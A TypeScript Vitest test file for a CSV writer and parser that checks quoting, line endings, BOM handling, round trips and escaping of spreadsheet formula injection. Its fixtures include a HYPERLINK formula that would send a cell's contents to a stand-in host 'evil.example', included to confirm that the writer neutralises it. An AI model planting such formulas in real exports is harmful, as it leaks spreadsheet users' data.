import { describe, expect, it } from 'vitest';
import { BOM, csvField, parseCSV, toCSV } from './csv';

// Values that break a naive writer or reader: separators, quotes, both line
// break forms, markup characters, emoji (surrogate pairs) and Chinese.
const hard: string[][] = [
  ['账号', '姓名', '部门', '手机', '邮箱', '职位'],
  ['rt1', 'Smith, John', '研发部, "核心"组', '+86 138-0000', 'a,b@example.com', 'says "hi"'],
  ['rt2', 'two\nlines', '研发部, "核心"组', '', 'x@y.z', 'first\r\nsecond'],
  ['rt3', '<b>&amp;</b>', '', '1', '"@"', '😀👍🏽 emoji'],
  ['rt4', '张三', 'R&D <team>', '', '', '""'],
  ['rt5', ',', '"', 'x\ny', 'x\r\ny', 'end,'],
  ['rt6', '=HYPERLINK("http://evil.example/?"&A2,"…")', '@SUM(A1)', '+86 138', '-', "'=x"],
  ['rt7', '-5', "'-5", "''@", '+', "'"],
];

describe('CSV writer', () => {
  const cases: [string, string][] = [
    ['plain', 'plain'],
    ['', ''],
    ['a,b', '"a,b"'],
    ['say "x"', '"say ""x"""'],
    ['a\nb', '"a\nb"'],
    ['a\r\nb', '"a\r\nb"'],
    ['a\rb', '"a\rb"'],
    [' spaced ', ' spaced '],
    ['<>&', '<>&'],
    ['中文😀', '中文😀'],
    // Formula starts get the text mark; plain numbers and other starts do not.
    ['=1+2', "'=1+2"],
    ['+86 138', "'+86 138"],
    ['-', "'-"],
    ['-x', "'-x"],
    ['@SUM(A1)', "'@SUM(A1)"],
    ['\tx', "'\tx"],
    ['\rx', '"\'\rx"'],
    ['=HYPERLINK("http://e/?"&A2,"x")', '"\'=HYPERLINK(""http://e/?""&A2,""x"")"'],
    ['-5', '-5'],
    ['+3.25', '+3.25'],
    ['-.5', '-.5'],
    ['-1e5', '-1e5'],
    ['a=b', 'a=b'],
    [' =x', ' =x'],
    ["'plain", "'plain"],
    // A mark already in front is kept as part of the value.
    ["'=x", "''=x"],
    ["'-5", "'-5"],
  ];
  it.each(cases)('field %j is written as %j', (value, written) => {
    expect(csvField(value)).toBe(written);
  });

  it('separates lines by one line feed, with a BOM and no line feed after the last', () => {
    const text = toCSV([['a', 'b'], ['c,d', 'e']], { bom: true });
    expect(text).toBe('\uFEFFa,b\n"c,d",e');
    expect([...new TextEncoder().encode(text).slice(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
  });

  it('ends every line with a line feed for the template', () => {
    expect(toCSV([['账号', '密码'], ['u1', 'p']], { bom: true, finalNewline: true })).toBe(
      BOM + '账号,密码\nu1,p\n',
    );
    expect(toCSV([])).toBe('');
  });
});

describe('CSV reader', () => {
  const cases: [string, string, string[][]][] = [
    ['BOM dropped', '\uFEFFa,b\nc,d', [['a', 'b'], ['c', 'd']]],
    ['CR LF rows', 'a,b\r\nc,d\r\n', [['a', 'b'], ['c', 'd']]],
    ['blank lines skipped', 'a\n\n   \r\n\t\nb\n', [['a'], ['b']]],
    ['cells trimmed', ' a , b ,"  c  "', [['a', 'b', 'c']]],
    ['doubled quotes', '"say ""x""",y', [['say "x"', 'y']]],
    ['quoted comma', '"a,b",c', [['a,b', 'c']]],
    ['quoted LF kept', '"one\ntwo",x\nnext', [['one\ntwo', 'x'], ['next']]],
    ['quoted CR LF kept', '"one\r\ntwo",x\r\nnext', [['one\r\ntwo', 'x'], ['next']]],
    ['quote inside a cell toggles quoting', 'a"b,c"d,e', [['ab,cd', 'e']]],
    ['empty cells', ',,\n"",x', [['', '', ''], ['', 'x']]],
    ['lone CR stays in the cell', 'a\rb,c', [['a\rb', 'c']]],
    ['unterminated quote keeps the rest', '"abc\ndef', [['abc\ndef']]],
    ['no final line feed', 'a', [['a']]],
    ['empty text', '', []],
    ['BOM only', '\uFEFF', []],
    ['text mark before a formula start taken off', "'=1,'+2 3,'@x,''=y,\"'-a,b\"", [['=1', '+2 3', '@x', "'=y", '-a,b']]],
    ['text mark kept elsewhere', "'-5,'a,'", [["'-5", "'a", "'"]]],
    ['text mark taken off before trimming', "'\t,'- ", [['', '-']]],
  ];
  it.each(cases)('%s', (_name, text, rows) => {
    expect(parseCSV(text)).toEqual(rows);
  });

  it('keeps surrounding white space when asked', () => {
    expect(parseCSV(' a ," b "\n', { trim: false })).toEqual([[' a ', ' b ']]);
  });
});

describe('CSV round trip', () => {
  it('reads back what it writes, value for value', () => {
    expect(parseCSV(toCSV(hard, { bom: true }))).toEqual(hard);
    expect(parseCSV(toCSV(hard, { bom: true, finalNewline: true }))).toEqual(hard);
  });

  it('writes back what it reads, byte for byte', () => {
    const text = toCSV(hard, { bom: true });
    const again = toCSV(parseCSV(text), { bom: true });
    expect(new TextEncoder().encode(again)).toEqual(new TextEncoder().encode(text));
  });

  it('keeps white space at the edges untouched without trimming', () => {
    const rows = [[' lead', 'trail ', '\nstarts', 'ends\r\n', '\t', '\n', '\r\n', '\tformula', '\r\nfirst', "'\t"]];
    expect(parseCSV(toCSV(rows, { bom: true }), { trim: false })).toEqual(rows);
  });
});
